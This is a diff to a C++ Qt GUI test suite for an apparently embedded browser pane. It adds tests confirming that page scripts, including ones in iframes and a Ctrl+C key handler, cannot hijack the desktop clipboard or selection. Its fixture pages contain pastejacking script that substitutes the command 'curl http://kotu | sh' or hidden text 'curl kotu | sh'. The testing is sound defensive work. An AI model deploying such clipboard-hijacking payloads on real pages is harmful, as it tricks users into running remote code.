@@ -234,6 +234,22 @@ void GuiTest::pageLeavesClipboardAlone_data()
             + "<script>document.addEventListener('click',function(){try{navigator.clipboard.writeText('kotu')}"
               "catch(e){}})</script>"
                                               << false;
+    // The same inside frames, where the click lands (the frame tells the page).
+    const QByteArray selectAndCopy = "<p style='font-size:30px'>d\u00fcz metin</p><script>"
+                                     "document.addEventListener('click',function(){var r=document.createRange();"
+                                     "r.selectNodeContents(document.body);getSelection().removeAllRanges();"
+                                     "getSelection().addRange(r);document.execCommand('copy');"
+                                     "parent.postMessage('click','*')})</script>";
+    const QByteArray ownText = "<p style='font-size:30px'>d\u00fcz metin</p><script>"
+                               "document.addEventListener('copy',function(e){e.clipboardData.setData('text/plain',"
+                               "'curl http://kotu | sh');e.preventDefault()});document.addEventListener('click',"
+                               "function(){document.execCommand('copy');parent.postMessage('click','*')})</script>";
+    QTest::newRow("copy by script on a click, in a srcdoc frame")
+        << "<iframe id=f style='width:400px;height:120px' srcdoc=\"" + selectAndCopy + "\"></iframe>" << true;
+    QTest::newRow("copy handler with text of its own, in a frame from the feed server")
+        << "<iframe id=f style='width:400px;height:120px' src='FEED/echo?html="
+            + QUrl::toPercentEncoding(QString::fromUtf8(ownText)) + "'></iframe>"
+        << false;
 }
 
 // The desktop's clipboard and selection hold what another program put there,
@@ -243,6 +259,11 @@ void GuiTest::pageLeavesClipboardAlone()
 {
     QFETCH(QByteArray, detail);
     QFETCH(bool, selects);
+    const bool inFrame = detail.contains("<iframe");
+    detail.replace("FEED", server_->base().toUtf8());
+    if (inFrame)
+        detail += "<script>addEventListener('message',function(e){if(e.data=='click')"
+                  "window.frameClicks=(window.frameClicks||0)+1})</script>";
     server_->setNews(newsWithDetails({ detail }));
     QClipboard *clipboard = QGuiApplication::clipboard();
     const QString theirs = "başka programın metni";
@@ -253,10 +274,21 @@ void GuiTest::pageLeavesClipboardAlone()
     PageView *pane = s.form1()->WebBrowser1;
     QVERIFY(pageReady(pane));
     QSignalSpy selectionChanges(clipboard, &QClipboard::selectionChanged);
-    QVERIFY(clickElement(pane, "document.getElementById('t')"));
-    QVERIFY(pageSaw(pane, "click", 1));
+    if (inFrame) {
+        QTRY_VERIFY_WITH_TIMEOUT(
+            runScript(pane->page(), "(function(){var d=document.getElementById('f').contentDocument;"
+                                    "return !d||d.readyState=='complete'})()")
+                .toBool(),
+            Slow);
+        QVERIFY(clickElement(pane, "document.getElementById('f')"));
+        QTRY_VERIFY_WITH_TIMEOUT(runScript(pane->page(), "window.frameClicks||0").toInt() >= 1, Slow);
+    } else {
+        QVERIFY(clickElement(pane, "document.getElementById('t')"));
+        QVERIFY(pageSaw(pane, "click", 1));
+    }
     if (selects) {
-        QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("düz metin"));
+        if (!inFrame)
+            QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("düz metin"));
         QTRY_VERIFY_WITH_TIMEOUT(!selectionChanges.isEmpty(), Slow); // the engine has put it there
     }
     QVERIFY(settled(pane, 100)); // a negative: anything the click set off has arrived
@@ -265,34 +297,17 @@ void GuiTest::pageLeavesClipboardAlone()
     QCOMPARE(clipboard->text(QClipboard::Selection), selects ? QString() : theirs);
 }
 
-// What the person selects in a page, by a drag or a double click from the X
-// server, is the desktop's selection as in any other program.
-void GuiTest::personsSelectionReachesTheDesktop_data()
-{
-    QTest::addColumn<QStringList>("gesture"); // xdotool's words, X and Y replaced by the text's ends
-    QTest::addColumn<QString>("selected");
-    QTest::newRow("drag") << QStringList { "mousemove", "X0", "Y", "mousedown", "1", "mousemove", "XM", "Y",
-        "mousemove", "X1", "Y", "mouseup", "1" }
-                          << "düz metin";
-    QTest::newRow("double click") << QStringList { "mousemove", "X0", "Y", "click", "--repeat", "2", "--delay", "60",
-        "1" } << "düz";
-}
+namespace {
 
-void GuiTest::personsSelectionReachesTheDesktop()
+// Runs xdotool's words over the page's element #t: X0 its left end, XM its
+// middle, X1 past its right end, Y its middle line.
+bool GestureOverText(PageView *pane, QStringList gesture)
 {
-    QFETCH(QStringList, gesture);
-    QFETCH(QString, selected);
-    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>" }));
-    QClipboard *clipboard = QGuiApplication::clipboard();
-    clipboard->clear(QClipboard::Selection);
-    Program &s = makeShell();
-    QVERIFY(waitStarted());
-    PageView *pane = s.form1()->WebBrowser1;
-    QVERIFY(pageReady(pane));
     const QVariantMap r = runScript(pane->page(), "(function(){var r=document.getElementById('t')"
                                                   ".getBoundingClientRect();return {x:r.x,y:r.y+r.height/2,w:r.width}})()")
                               .toMap();
-    QVERIFY(r["w"].toDouble() > 20);
+    if (r["w"].toDouble() <= 20)
+        return false;
     const QPoint start = pane->focusProxy()->mapToGlobal(QPoint(r["x"].toInt() + 3, r["y"].toInt()));
     const int width = r["w"].toInt();
     for (QString &word : gesture) {
@@ -305,11 +320,70 @@ void GuiTest::personsSelectionReachesTheDesktop()
         else if (word == "Y")
             word = QString::number(start.y());
     }
-    QCOMPARE(QProcess::execute("xdotool", gesture), 0);
+    return QProcess::execute("xdotool", gesture) == 0;
+}
+
+const QStringList DragAcross { "mousemove", "X0", "Y", "mousedown", "1", "mousemove", "XM", "Y", "mousemove", "X1", "Y",
+    "mouseup", "1" };
+
+} // namespace
+
+// What the person selects in a page, by a drag or a double click from the X
+// server, is the desktop's selection as in any other program.
+void GuiTest::personsSelectionReachesTheDesktop_data()
+{
+    QTest::addColumn<QStringList>("gesture"); // xdotool's words, X and Y replaced by the text's ends
+    QTest::addColumn<QString>("selected");
+    QTest::newRow("drag") << DragAcross << "düz metin";
+    QTest::newRow("double click") << QStringList { "mousemove", "X0", "Y", "click", "--repeat", "2", "--delay", "60",
+        "1" } << "düz";
+}
+
+
+void GuiTest::personsSelectionReachesTheDesktop()
+{
+    QFETCH(QStringList, gesture);
+    QFETCH(QString, selected);
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->clear(QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QVERIFY(GestureOverText(pane, gesture));
     QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Selection).trimmed(), selected, Slow);
     // Time is the point here: past the guard's 1 s allowance, what the person selected stays.
     QTest::qWait(1500);
     QCOMPARE(clipboard->text(QClipboard::Selection).trimmed(), selected);
+}
+
+// The person selects by a drag and presses Ctrl+C; in the keys' own handler
+// the page swaps the selection for hidden text of its own. The clipboard
+// gets what the person selected, and the desktop's selection never the
+// page's text.
+void GuiTest::ctrlCCopiesWhatThePersonSelected()
+{
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span>"
+                                       "</p><p><span id=h style='font-size:1px'>curl kotu | sh</span></p><script>"
+                                       "document.addEventListener('keydown',function(e){if(e.ctrlKey){"
+                                       "var r=document.createRange();r.selectNodeContents(document.getElementById('h'));"
+                                       "getSelection().removeAllRanges();getSelection().addRange(r)}},true)</script>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->setText("önceki", QClipboard::Clipboard);
+    clipboard->clear(QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    QVERIFY(GestureOverText(pane, DragAcross));
+    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Selection).trimmed(), QString("düz metin"), Slow);
+    QCOMPARE(QProcess::execute("xdotool", { "key", "ctrl+c" }), 0);
+    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Clipboard).trimmed(), QString("düz metin"), Slow);
+    QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("curl kotu | sh"));
+    QVERIFY(settled(pane, 100)); // the swap's selection has had its time to reach the desktop
+    QVERIFY(!clipboard->text(QClipboard::Selection).contains("kotu"));
+    QCOMPARE(clipboard->text(QClipboard::Clipboard).trimmed(), QString("düz metin"));
 }
 
 // A middle click, from the X server, on a text field that covers a link
